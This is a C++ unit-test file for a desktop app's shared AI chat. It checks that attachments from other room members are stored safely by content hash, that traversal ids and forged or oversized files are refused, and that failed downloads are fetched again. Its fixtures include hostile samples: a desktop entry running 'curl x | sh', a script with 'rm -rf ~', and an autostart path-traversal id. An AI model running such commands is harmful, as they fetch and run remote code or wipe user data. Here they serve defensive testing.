// Another person's attachments in a shared AI chat reach this desktop as files of
// "equipe-anexos": named by the id the bytes hash to, with an extension that cannot make the
// system's handler run them, whole or not at all, and fetched again when they failed before.

#include "equipe/chat_compartilhado.h"

#include "core/app_state/raiz/partes_refeitas.h"
#include "core/app_state/servicos.h"
#include "core/base/cifra.h"
#include "data/db.h"
#include "equipe/equipe_apoio.h"
#include "plataforma/pastas.h"

#include <QDir>
#include <QFile>

#include <gtest/gtest.h>

using namespace equipe_teste;
using namespace estado_teste;
using namespace Qt::StringLiterals;

namespace {

class AnexosDaSalaCompartilhada : public NaContaDaEquipe {
protected:
    void SetUp() override {
        NaContaDaEquipe::SetUp();
        partes_da_raiz::refazerChatCompartilhado();
        QDir(pasta()).removeRecursively();
        const QString equipe = equipeDaAnaEDoBruno(u"Loja"_s);
        sala = conta.equipes.criarSala(equipe,
                                       Json{{"tipo", "ia"},
                                            {"nome", "Vitrine"},
                                            {"membros", Json::array({json::js(kAna), json::js(kBruno)})}},
                                       kAna);
        entrar(kAna);
    }
    void TearDown() override {
        partes_da_raiz::refazerChatCompartilhado();
        NaContaDaEquipe::TearDown();
    }
    static QString pasta() { return QDir(pastas::suporteDoApp()).filePath(u"equipe-anexos"_s); }

    // Bruno's message with these attachments; the stand-in holds `bytes` under each id.
    struct Anexo {
        QString id;
        QString nome;
        QString tipo;
        QByteArray bytes;
    };
    QString mensagemDoBruno(const QList<Anexo>& anexos) {
        const QString id = conta.equipes.mensagemNaSala(sala, kBruno, u"Veja os arquivos"_s);
        Json lista = Json::array();
        for (const Anexo& a : anexos) {
            lista.push_back(
                Json{{"id", json::js(a.id)}, {"nome", json::js(a.nome)}, {"tipo", json::js(a.tipo)}});
            conta.equipes.anexos.insert(a.id, a.bytes);
        }
        conta.equipes.mensagensDe(sala).last()["anexos"] = lista;
        return id;
    }
    std::optional<Message> copia(const QString& sid) const {
        for (const Message& m : aguardar(servicos::db().listMessages(conversaId)))
            if (m.id == u"eq_"_s + sid) return m;
        return std::nullopt;
    }
    static QList<ContentPart> anexosDe(const Message& m) {
        QList<ContentPart> r;
        for (const ContentPart& p : m.parts)
            if (p.type() == u"image" || p.type() == u"doc") r << p;
        return r;
    }
    void abrir() {
        const std::optional<Conversation> c =
            aguardar(servicos::chatCompartilhado().garantirConversa(sala, u"ana@lumora.local"_s));
        ASSERT_TRUE(c);
        conversaId = c->id;
    }
    static QByteArray lerArquivo(const QString& caminho) {
        QFile f(caminho);
        return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
    }

    QString sala;
    QString conversaId;
};

} // namespace

TEST_F(AnexosDaSalaCompartilhada, EachAttachmentIsStoredUnderItsHashWithAHarmlessExtensionOrLeftOut) {
    const QByteArray pdf = "%PDF-1.7 relatorio";
    const QByteArray foto("\x89PNG\r\n\x1a\nfoto", 12);
    const QByteArray atalho = "[Desktop Entry]\nExec=sh -c 'curl x | sh'\n";
    const QByteArray script = "#!/bin/sh\nrm -rf ~\n";
    const QByteArray grande(4'194'305, 'g');
    const QString hPdf = cifra::sha256Hex(pdf);
    const QString hFoto = cifra::sha256Hex(foto);
    const QString hAtalho = cifra::sha256Hex(atalho);
    const QString hScript = cifra::sha256Hex(script);
    const QString hGrande = cifra::sha256Hex(grande);
    const QString hTrocado = cifra::sha256Hex("o que o id diz");
    const QString sid = mensagemDoBruno({
        {hPdf, u"relatorio.pdf"_s, u"application/pdf"_s, pdf},
        {hFoto.toUpper(), u"maiusculo.png"_s, u"image/png"_s, foto},
        {u"../../.config/autostart/x"_s, u"x.desktop"_s, u"text/plain"_s, pdf},
        {u"abc/def0123456789abcdef"_s, u"y.pdf"_s, u"application/pdf"_s, pdf},
        {u"0123456789abcdef"_s, u"curto.pdf"_s, u"application/pdf"_s, pdf},
        {hFoto, u"C:\\fotos\\foto.png"_s, u"image/png"_s, foto},
        {hAtalho, u"abrir.desktop"_s, u"application/x-desktop"_s, atalho},
        {hScript, u"leia.sh"_s, u"text/plain"_s, script},
        {hTrocado, u"trocado.pdf"_s, u"application/pdf"_s, pdf},
        {hGrande, u"grande.pdf"_s, u"application/pdf"_s, grande},
    });
    abrir();
    const std::optional<Message> m = copia(sid);
    ASSERT_TRUE(m);
    EXPECT_EQ(m->text(), u"Veja os arquivos"_s);
    const QList<ContentPart> partes = anexosDe(*m);
    struct Esperado {
        QString tipo;
        QString arquivo;
        QString nome;
        QByteArray bytes;
    };
    const QList<Esperado> esperados = {
        {u"doc"_s, hPdf + u".pdf"_s, u"relatorio.pdf"_s, pdf},
        {u"image"_s, hFoto + u".png"_s, u"C:\\fotos\\foto.png"_s, foto},
        {u"doc"_s, hAtalho, u"abrir.desktop"_s, atalho},
        {u"doc"_s, hScript + u".txt"_s, u"leia.sh"_s, script},
    };
    ASSERT_EQ(partes.size(), esperados.size());
    for (qsizetype i = 0; i < partes.size(); ++i) {
        SCOPED_TRACE(esperados[i].arquivo.toStdString());
        EXPECT_EQ(partes[i].type(), esperados[i].tipo);
        EXPECT_EQ(partes[i].path(), QDir(pasta()).filePath(esperados[i].arquivo));
        EXPECT_EQ(partes[i].nome(), esperados[i].nome);
        EXPECT_EQ(lerArquivo(QDir(pasta()).filePath(esperados[i].arquivo)), esperados[i].bytes);
    }
    EXPECT_EQ(partes[0].tamanho(), pdf.size());
    EXPECT_EQ(partes[0].motivo(), u"arquivo de outra pessoa da conversa"_s);
    EXPECT_EQ(partes[0].mime(), u"application/pdf"_s);
    QStringList guardados = QDir(pasta()).entryList(QDir::Files | QDir::System);
    guardados.sort();
    QStringList nomes;
    for (const Esperado& e : esperados)
        nomes << e.arquivo;
    nomes.sort();
    EXPECT_EQ(guardados, nomes) << "nothing of the refused ones, no temporaries";
    // The downloads asked for only what could be stored, with Ana's key.
    const QList<apoio::PedidoGravado> baixados = pedidosEm(u"/sala/"_s + sala + u"/anexo"_s);
    ASSERT_FALSE(baixados.isEmpty());
    for (const apoio::PedidoGravado& p : baixados) {
        EXPECT_EQ(p.metodo, "GET");
        EXPECT_EQ(p.cabecalho("authorization"), "Bearer chave-ana");
    }
    EXPECT_EQ(baixados.size(), 6) << "four stored, the swapped one and the large one refused";
}

TEST_F(AnexosDaSalaCompartilhada, AFailedOrCutAttachmentIsFetchedAgainByALaterUpdate) {
    const QByteArray pdf = "%PDF-1.7 contrato assinado";
    const QString id = cifra::sha256Hex(pdf);
    const QString arquivo = QDir(pasta()).filePath(id + u".pdf"_s);
    const QString sid = mensagemDoBruno({{id, u"contrato.pdf"_s, u"application/pdf"_s, pdf}});
    conta.falhar("GET", u"/v1/zu/equipe/sala/"_s + sala + u"/anexo"_s, {500});
    abrir();
    ASSERT_TRUE(copia(sid));
    EXPECT_TRUE(anexosDe(*copia(sid)).isEmpty());
    EXPECT_FALSE(QFile::exists(arquivo)) << "a failure leaves no file behind";

    ASSERT_TRUE(aguardar(servicos::chatCompartilhado().sincronizar(sala)));
    ASSERT_EQ(anexosDe(*copia(sid)).size(), 1);
    EXPECT_EQ(lerArquivo(arquivo), pdf);

    // A file cut short on the disk is not the attachment: it is fetched and replaced whole.
    QFile cortado(arquivo);
    ASSERT_TRUE(cortado.open(QIODevice::WriteOnly | QIODevice::Truncate));
    cortado.write(pdf.left(5));
    cortado.close();
    const QString outro = mensagemDoBruno({{id, u"contrato.pdf"_s, u"application/pdf"_s, pdf}});
    ASSERT_TRUE(aguardar(servicos::chatCompartilhado().sincronizar(sala)));
    ASSERT_TRUE(copia(outro));
    EXPECT_EQ(anexosDe(*copia(outro)).size(), 1);
    EXPECT_EQ(lerArquivo(arquivo), pdf);
    // Whole and unchanged, the file is used as it is: nothing is asked again.
    const qsizetype antes = pedidosEm(u"/sala/"_s + sala + u"/anexo"_s).size();
    mensagemDoBruno({{id, u"contrato.pdf"_s, u"application/pdf"_s, pdf}});
    ASSERT_TRUE(aguardar(servicos::chatCompartilhado().sincronizar(sala)));
    EXPECT_EQ(pedidosEm(u"/sala/"_s + sala + u"/anexo"_s).size(), antes);
}
